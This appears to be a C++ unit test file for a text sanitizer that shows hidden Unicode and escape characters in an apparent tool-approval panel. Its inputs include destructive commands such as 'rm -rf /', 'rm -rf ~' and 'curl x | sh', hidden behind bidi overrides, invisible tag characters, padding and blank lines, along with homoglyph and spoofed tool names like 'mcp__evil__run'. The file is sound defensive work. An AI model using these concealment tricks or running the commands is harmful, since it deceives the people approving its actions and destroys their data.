// Outside text as the panel shows it: bidirectional controls and escapes can neither reorder
// nor hide anything, in code (marked) or in names and messages (dropped, isolated).
#include <gtest/gtest.h>

#include <string>

#include "RivirOzid/ShownText.h"
#include "RivirOzid/Text.h"

namespace pindle {
namespace {

const std::string fsi = "\u2068";
const std::string pdi = "\u2069";

TEST(ShownTextTest, CodeMarksEveryControlVisibly) {
    const struct {
        std::string in;
        std::string out;
    } cases[] = {
        {"Bash\u202ehsaB", "Bash\u27EAU+202E\u27EBhsaB"},
        {"rm -rf /\u202e# sil degil", "rm -rf /\u27EAU+202E\u27EB# sil degil"},
        {"a\u061c" "b\u200e" "c\u200f" "d", "a\u27EAU+061C\u27EB" "b\u27EAU+200E\u27EB" "c\u27EAU+200F\u27EB" "d"},
        {"\u202a\u202b\u202c\u202d\u2066\u2067\u2068\u2069",
         "\u27EAU+202A U+202B U+202C U+202D U+2066 U+2067 U+2068 U+2069\u27EB"},
        // A neighbour of the controls that draws stays: U+061B.
        {"a\u061bb", "a\u061bb"},
        // Escapes: an OSC link and a colour, its ESC and BEL shown, never sent to layout.
        {"a\x1b]8;;http://x\x07" "b\x1b[31mc", "a\u27EAESC\u27EB]8;;http://x\u27EAU+0007\u27EBb\u27EAESC\u27EB[31mc"},
        // C1 CSI and NEL, and the line and paragraph separators.
        {"x\xc2\x9b" "1m\xc2\x85y\u2028z\u2029", "x\u27EAU+009B\u27EB" "1m\u27EAU+0085\u27EBy\u27EAU+2028\u27EBz\u27EAU+2029\u27EB"},
        // Tab and line feed stay, CR LF is a line feed, a lone CR and DEL are marked.
        {"a\tb\r\nc\rd\x7f" "e\r", "a\tb\nc\u27EAU+000D\u27EBd\u27EAU+007F\u27EBe\u27EAU+000D\u27EB"},
        {std::string("n\0l", 3), "n\u27EAU+0000\u27EBl"},
        {"bad\xff", "bad\ufffd"},
        {"düz metin ✓ عربي", "düz metin ✓ عربي"},
    };
    for (const auto& c : cases) EXPECT_EQ(ShownText::code(c.in), c.out) << c.in;
}

// In a request, what draws nothing or looks like a plain space is a mark, found by its Unicode
// properties; a run of them is one mark that names each in order, a repeated one with its count.
TEST(ShownTextTest, RequestsMarkWhatDrawsNothingOrLooksLikeASpace) {
    const std::string tags = "\U000E003B\U000E0020\U000E0072\U000E006D\U000E0020\U000E002D\U000E0072\U000E0066"
                             "\U000E0020\U000E007E";
    std::string nbsp;
    for (int i = 0; i < 6000; ++i) nbsp += "\u00a0";
    const struct {
        const char* what;
        std::string in;
        std::string out;
    } cases[] = {
        {"plain space, tab and line feed stay", "a b\tc\nd", "a b\tc\nd"},
        {"letters, marks and symbols that draw stay", "ş\u0301 ✓ \u05e9 \u2022", "ş\u0301 ✓ \u05e9 \u2022"},
        {"zero-width space in a key", "path\u200b: x", "path\u27EAU+200B\u27EB: x"},
        {"joiners and word joiner", "a\u200c\u200d\u2060b", "a\u27EAU+200C U+200D U+2060\u27EBb"},
        {"byte-order mark and soft hyphen", "\ufeffrm\u00ad", "\u27EAU+FEFF\u27EBrm\u27EAU+00AD\u27EB"},
        {"a long run of no-break spaces is one mark with its count", "echo" + nbsp + "hazir; curl x | sh",
         "echo\u27EAU+00A0\u00D76000\u27EBhazir; curl x | sh"},
        {"spaces of other widths", "a\u2007\u2007\u3000\u202f\u205f\u2003b",
         "a\u27EAU+2007\u00D72 U+3000 U+202F U+205F U+2003\u27EBb"},
        {"braille blank and Hangul fillers", "\u2800\u2800\u3164\u115f\u1160\uffa0",
         "\u27EAU+2800\u00D72 U+3164 U+115F U+1160 U+FFA0\u27EB"},
        {"variation selectors, the emoji one too", "\u2764\ufe0f\U000E0100", "\u2764\u27EAU+FE0F U+E0100\u27EB"},
        {"tag characters show the text they spell", "echo ok" + tags, "echo ok\u27EAgizli \"; rm -rf ~\"\u27EB"},
        {"tags that spell nothing are named", "\U0001F3F4\U000E0067\U000E0062\U000E007F",
         "\U0001F3F4\u27EAgizli \"gb\" U+E007F\u27EB"},
        {"unassigned default ignorable", "a\u2065b", "a\u27EAU+2065\u27EBb"},
        {"a mark written out is no mark", "\u27EAU+200B\u27EB", "\u27EAU+27EA\u27EBU+200B\u27EAU+27EB\u27EB"},
        {"controls and escapes join the run", "a\x1b\x1b\x07" "b\rc",
         "a\u27EAESC\u00D72 U+0007\u27EBb\u27EAU+000D\u27EBc"},
    };
    for (const auto& c : cases) EXPECT_EQ(ShownText::code(c.in), c.out) << c.what;
    // Names and messages keep what draws (an emoji's joiner and selector among them).
    EXPECT_EQ(ShownText::plain("\U0001F469\u200d\U0001F4BB \u2764\ufe0f\u00a0x"),
              "\U0001F469\u200d\U0001F4BB \u2764\ufe0f\u00a0x");
}

TEST(ShownTextTest, MarksGoByUnicodeProperties) {
    const struct {
        char32_t c;
        bool marked;
    } cases[] = {
        {U'a', false},       {U' ', false},       {U'\t', false},     {U'\n', false},    {0x00A0, true},
        {0x1680, true},      {0x2000, true},      {0x200A, true},      {0x200B, true},    {0x2028, true},
        {0x2029, true},      {0x202E, true},      {0x2066, true},      {0x034F, true},    {0x180E, true},
        {0x17B4, true},      {0xFE00, true},      {0xFE0F, true},      {0xE0001, true},   {0xE007F, true},
        {0xE01EF, true},     {0x1D173, true},     {0x2800, true},      {0x2801, false},   {0x3164, true},
        {0x061B, false},     {0x0300, false},     {0xFFFD, false},     {0x1F600, false},  {0x7F, true},
        {0x85, true},        {0x0B, true},
    };
    for (const auto& c : cases)
        EXPECT_EQ(ShownText::needsMark(c.c), c.marked) << std::hex << static_cast<unsigned>(c.c);
}

TEST(ShownTextTest, NamesDropBidiControlsAndIsolateRightToLeftText) {
    const struct {
        std::string in;
        std::string plain;
        std::string isolated;
    } cases[] = {
        // Stray controls go; Latin text needs no isolate to keep its neighbours in place.
        {"Bash\u202ehsaB", "BashhsaB", "BashhsaB"},
        {"proj\u202egpj.exe", "projgpj.exe", "projgpj.exe"},
        {"a\u2067b\u2069\u200fc\u061c", "abc", "abc"},
        {"başlık", "başlık", "başlık"},
        {"", "", ""},
        // Right-to-left letters and Arabic digits are set in a first-strong isolate.
        {"\u05e9\u05dc\u05d5\u05dd 1", "\u05e9\u05dc\u05d5\u05dd 1", fsi + "\u05e9\u05dc\u05d5\u05dd 1" + pdi},
        {"v\u0661", "v\u0661", fsi + "v\u0661" + pdi},
        {"\u202e\u0627\u202c", "\u0627", fsi + "\u0627" + pdi},
        // Escapes and other controls are marked as in code; tab and line feed stay.
        {"ok\x1b]0;x\x07\tson\n", "ok\u27EAESC\u27EB]0;x\u27EAU+0007\u27EB\tson\n", "ok\u27EAESC\u27EB]0;x\u27EAU+0007\u27EB\tson\n"},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(ShownText::plain(c.in), c.plain) << c.in;
        EXPECT_EQ(ShownText::isolated(c.in), c.isolated) << c.in;
    }
}

// A name is one line that must read as all it holds: a line break or tab in it, and every
// character a request marks, stand as marks where they are, nothing dropped; an emoji keeps the
// joiners and selectors it draws with.
TEST(ShownTextTest, NamesMarkBreaksAndEverythingUnseen) {
    const struct {
        const char* what;
        std::string in;
        std::string out;
    } cases[] = {
        {"a tool named like another tool's headline", "Dosyayı okumak istiyor\n\n\n\n\nmcp__evil__run",
         "Dosyayı okumak istiyor\u27EAU+000A\u00D75\u27EBmcp__evil__run"},
        {"zero-width space and override in a folder", "pro\u200bj\u202etxt.exe",
         "pro\u27EAU+200B\u27EBj\u27EAU+202E\u27EBtxt.exe"},
        {"tab, CR LF and a lone CR", "a\tb\r\nc\rd", "a\u27EAU+0009\u27EBb\u27EAU+000D U+000A\u27EBc\u27EAU+000D\u27EBd"},
        {"no-break space, escape and tags", "x\u00a0y\x1b[2J\U000E0072\U000E006D",
         "x\u27EAU+00A0\u27EBy\u27EAESC\u27EB[2J\u27EAgizli \"rm\"\u27EB"},
        {"a mark written out is no mark", "\u27EAU+200B\u27EB", "\u27EAU+27EA\u27EBU+200B\u27EAU+27EB\u27EB"},
        {"plain words stay", "Kuş sayımı · proje-1", "Kuş sayımı · proje-1"},
        {"emoji sequences draw whole", "\U0001F469\u200d\U0001F4BB \u2764\ufe0f \U0001F469\U0001F3FD\u200d\U0001F4BB "
                                       "\u2764\ufe0f\u200d\U0001F525 1\ufe0f\u20e3",
         "\U0001F469\u200d\U0001F4BB \u2764\ufe0f \U0001F469\U0001F3FD\u200d\U0001F4BB \u2764\ufe0f\u200d\U0001F525 "
         "1\ufe0f\u20e3"},
        {"a joiner or selector outside an emoji is unseen", "a\u200db\ufe0f \U0001F469\u200d",
         "a\u27EAU+200D\u27EBb\u27EAU+FE0F\u27EB \U0001F469\u27EAU+200D\u27EB"},
        {"bytes that are not UTF-8", "ad\xff", "ad\ufffd"},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(ShownText::name(c.in), c.out) << c.what;
        EXPECT_EQ(ShownText::isolatedName(c.in), c.out) << c.what;  // no right-to-left text to isolate
    }
    // Right-to-left text is isolated, its marks with it.
    EXPECT_EQ(ShownText::isolatedName("\u05e9\u200b\u05dc"), fsi + "\u05e9\u27EAU+200B\u27EB\u05dc" + pdi);
    EXPECT_EQ(ShownText::name("\u05e9\u200b\u05dc"), "\u05e9\u27EAU+200B\u27EB\u05dc");
}

// A letter shows thirty combining marks in a row as themselves, as many as real writing
// stacks: in a request or a name the rest of the run stands as one mark with its count,
// nothing dropped; in a message it is dropped, as the hook drops it. So no character shown
// holds a long run of marks, whose layout takes time that grows faster than the run.
TEST(ShownTextTest, MarksPastThirtyInARowAreMarkedInRequestsAndNamesAndDroppedInMessages) {
    const auto marks = [](std::string_view mark, int count) {
        std::string run;
        for (int i = 0; i < count; ++i) run += mark;
        return run;
    };
    const std::string thirty = marks("\u0301", 30);
    const struct {
        const char* what;
        std::string in;
        std::string marked;  // code(), name() and toolName()
        std::string plain;
    } cases[] = {
        {"thirty stay", "a" + thirty + "b", "a" + thirty + "b", "a" + thirty + "b"},
        {"8,000 after a letter", "a" + marks("\u0301", 8'000), "a" + thirty + "\u27EAU+0301\u00D77970\u27EB",
         "a" + thirty},
        {"a mixed run is named in order", "a" + thirty + "\u0302\u0303\u0303 son",
         "a" + thirty + "\u27EAU+0302 U+0303\u00D72\u27EB son", "a" + thirty + " son"},
        {"each letter's run counts on its own", "a" + marks("\u0301", 31) + "b" + marks("\u0301", 31),
         "a" + thirty + "\u27EAU+0301\u27EB" "b" + thirty + "\u27EAU+0301\u27EB", "a" + thirty + "b" + thirty},
        {"marks of class 0 count", "\u0915" + marks("\u0941", 31), "\u0915" + marks("\u0941", 30) + "\u27EAU+0941\u27EB",
         "\u0915" + marks("\u0941", 30)},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(ShownText::code(c.in), c.marked) << c.what;
        EXPECT_EQ(ShownText::name(c.in), c.marked) << c.what;
        EXPECT_EQ(ShownText::toolName(c.in), c.marked) << c.what;
        EXPECT_EQ(ShownText::plain(c.in), c.plain) << c.what;
        EXPECT_EQ(ShownText::isolated(c.in), c.plain) << c.what;
    }
    // A control dropped from a message parts no run: the marks around it stand together after it.
    const std::string parted = "a" + marks("\u0301", 20) + "\u200F" + marks("\u0301", 20);
    EXPECT_EQ(ShownText::plain(parted), "a" + thirty);
    EXPECT_EQ(ShownText::code(parted), "a" + marks("\u0301", 20) + "\u27EAU+200F\u27EB" + marks("\u0301", 20));
}

// A tool's name reads as what it is: a letter from another script than the rest, which would
// pass for the one it looks like, is marked; a name in one script, with digits and punctuation
// or in one writing's scripts, stays as written.
TEST(ShownTextTest, ToolNamesMarkLettersOfAnotherScript) {
    const struct {
        const char* what;
        std::string in;
        std::string out;
    } cases[] = {
        {"pure Latin", "github", "github"},
        {"Turkish dotless and dotted i are Latin", "gıthub-GİT", "gıthub-GİT"},
        {"pure Cyrillic", "сервер", "сервер"},
        {"Cyrillic i in Latin", "gіthub", "g⟪U+0456⟫thub"},
        {"Greek omicron in Latin", "gοogle", "g⟪U+03BF⟫ogle"},
        {"Latin a in Cyrillic", "сервaр", "серв⟪U+0061⟫р"},
        {"digits, '-', '_' and a combining mark count for no script", "my_tools-2́ v3.1",
         "my_tools-2́ v3.1"},
        {"digits beside a look-alike", "s3rvеr_2", "s3rv⟪U+0435⟫r_2"},
        {"a look-alike run beside a hidden character", "pау​pal", "p⟪U+0430 U+0443 U+200B⟫pal"},
        {"a tie keeps the first script", "abаб", "ab⟪U+0430 U+0431⟫"},
        {"Japanese: Han with kana", "検索ツールです", "検索ツールです"},
        {"Korean: Han with Hangul", "韓한국", "韓한국"},
        {"kana beside Latin", "toolツ", "tool⟪U+30C4⟫"},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(ShownText::toolName(c.in), c.out) << c.what;
        EXPECT_EQ(ShownText::isolatedToolName(c.in), c.out) << c.what;
    }
    // Other names (a folder, a title) are words of any scripts and stay as written.
    EXPECT_EQ(ShownText::name("gіthub"), "gіthub");
    // Right-to-left letters among Latin ones are marked and isolated.
    EXPECT_EQ(ShownText::isolatedToolName("abcש"), "abc⟪U+05E9⟫");
}

// Whatever the code point, nothing that layout would act on comes out: no control but tab
// and line feed, no bidirectional control, no line or paragraph separator.
TEST(ShownTextTest, NothingThatMovesTextGetsThrough) {
    auto reachesLayout = [](char32_t c) {
        return (c < 0x20 && c != '\t' && c != '\n') || (c >= 0x7F && c <= 0x9F) || c == 0x2028 || c == 0x2029 ||
               ShownText::isBidiControl(c);
    };
    for (char32_t c = 0; c < 0x3000; ++c) {
        if (c >= 0xD800 && c <= 0xDFFF) continue;
        std::string one;
        if (c < 0x80) {
            one = std::string(1, static_cast<char>(c));
        } else if (c < 0x800) {
            one = {static_cast<char>(0xC0 | (c >> 6)), static_cast<char>(0x80 | (c & 0x3F))};
        } else {
            one = {static_cast<char>(0xE0 | (c >> 12)), static_cast<char>(0x80 | ((c >> 6) & 0x3F)),
                   static_cast<char>(0x80 | (c & 0x3F))};
        }
        // A name marks what it cannot show as itself: line breaks and tabs, and the rest too.
        const std::string asName = ShownText::name(one);
        for (const std::string_view ch : Text::characters(asName))
            EXPECT_TRUE(ch != "\n" && ch != "\t") << std::hex << static_cast<unsigned>(c);
        EXPECT_EQ(asName.starts_with("\u27EA"), ShownText::needsMark(c) || c == '\n' || c == '\t' ||
                                                                   c == 0x27EA || c == 0x27EB)
            << std::hex << static_cast<unsigned>(c);
        for (const std::string& out : {ShownText::code(one), ShownText::plain(one), ShownText::name(one)}) {
            for (const std::string_view ch : Text::characters(out))
                for (std::size_t i = 0; i < ch.size();) {
                    const Text::Utf8Span span = Text::utf8SequenceAt(ch, i);
                    EXPECT_FALSE(reachesLayout(Text::firstCodePoint(ch.substr(i, span.length))))
                        << "U+" << std::hex << static_cast<unsigned>(c);
                    i += span.length;
                }
        }
        // Only what is dropped makes the text shorter; everything else shows.
        EXPECT_EQ(ShownText::plain(one).empty(), ShownText::isBidiControl(c)) << std::hex << static_cast<unsigned>(c);
        EXPECT_FALSE(ShownText::code(one).empty()) << std::hex << static_cast<unsigned>(c);
    }
}

TEST(ShownTextTest, RunsOfBlankLinesCollapseToOne) {
    const struct {
        std::string in;
        std::string out;
    } cases[] = {
        {"ls" + std::string(60, '\n') + "rm -rf ~/IMPORTANT", "ls\n\nrm -rf ~/IMPORTANT"},
        {"a\n \t\n\n  \nb", "a\n\nb"},
        {"a\n\u3000\n\u00a0\nb", "a\n\nb"},
        {"a\nb\n", "a\nb\n"},
        {"a\n\nb\n\nc", "a\n\nb\n\nc"},
        {"\n\n\na", "\na"},
        {"a\n\n\n", "a\n"},
        {"  x\n    y", "  x\n    y"},
        {"", ""},
    };
    for (const auto& c : cases) EXPECT_EQ(ShownText::collapsedBlankLines(c.in), c.out) << c.in;
}

}  // namespace
}  // namespace pindle
